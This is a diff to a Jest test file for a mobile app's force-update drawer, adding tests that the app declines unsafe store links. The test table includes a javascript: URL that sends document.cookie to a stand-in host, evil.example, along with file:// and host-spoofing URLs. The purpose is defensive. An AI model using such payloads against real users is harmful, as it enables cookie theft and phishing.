@@ -126,18 +126,60 @@ describe('ForceUpdateDrawer', () => {
 
   it('stops holding the start after 3000 ms of a slow check, and still opens when the answer says so', async () => {
     jest.useFakeTimers();
+    let release = (): void => undefined;
     demoBackend.setMinimumAppVersion('9');
-    demoBackend.failNext(AppVersionRouteId.Validate, 'delay', { ms: 5000 });
+    demoBackend.failNext(AppVersionRouteId.Validate, 'delay', {
+      until: new Promise<void>((done) => (release = done)),
+    });
     renderDrawer();
     expect(flags.forceLoading).toBe(true);
 
-    await act(async () => jest.advanceTimersByTime(3000));
+    await act(() => jest.advanceTimersByTimeAsync(2999));
+    expect(flags.forceLoading).toBe(true);
+    await act(() => jest.advanceTimersByTimeAsync(1));
     expect(flags.forceLoading).toBe(false);
+    await act(() => jest.advanceTimersByTimeAsync(2000));
     expect(present).not.toHaveBeenCalled();
 
-    await act(async () => jest.advanceTimersByTime(2500));
-    await waitFor(() => expect(present).toHaveBeenCalledTimes(1));
+    release();
+    await act(() => jest.advanceTimersByTimeAsync(0));
+    expect(present).toHaveBeenCalledTimes(1);
     expect(flags.forceUpdate).toBe(true);
+  });
+
+  it.each([
+    ['javascript:fetch(`//evil.example/?c=${document.cookie}`)', 'javascript:'],
+    ['intent://details?id=x#Intent;scheme=market;end', 'intent://details'],
+    ['file:///sdcard/update.apk', 'file://'],
+    ['market://details?id=qa.kelvora.app', 'market://details'],
+    ['http://play.google.com/store/apps/details?id=qa.kelvora.app', 'http://play.google.com'],
+    ['https://play.google.com.evil.example/store', 'https://play.google.com.evil.example'],
+    ['https://apps.apple.com@evil.example/app', 'https://evil.example'],
+    ['', ''],
+  ])('does nothing for the store link %j but log why', async (link, shown) => {
+    deviceTestControls.set({ platform: 'android' });
+    demoBackend.setMinimumAppVersion('6.0');
+    demoBackend.setAppStoreLinks({ androidAppLink: link });
+    const consoleLog = jest.spyOn(console, 'log').mockImplementation(() => {});
+    try {
+      renderDrawer();
+      fireEvent.press(await screen.findByRole('button', { name: 'Update now' }));
+      expect(openURL).not.toHaveBeenCalled();
+      expect(consoleLog.mock.calls.map((call) => String(call[0]))).toContain(
+        `SC - the store link was not opened: not a https page of an app store (${shown})`,
+      );
+    } finally {
+      consoleLog.mockRestore();
+    }
+  });
+
+  it('opens the other store host of iOS', async () => {
+    deviceTestControls.set({ platform: 'ios' });
+    demoBackend.setMinimumAppVersion('6.0');
+    demoBackend.setAppStoreLinks({ iOSAppLink: 'https://itunes.apple.com/app/id1000000001' });
+    renderDrawer();
+    fireEvent.press(await screen.findByRole('button', { name: 'Update now' }));
+    expect(openURL.mock.calls).toEqual([['https://itunes.apple.com/app/id1000000001']]);
   });
 
   it('stays closed when the check fails', async () => {
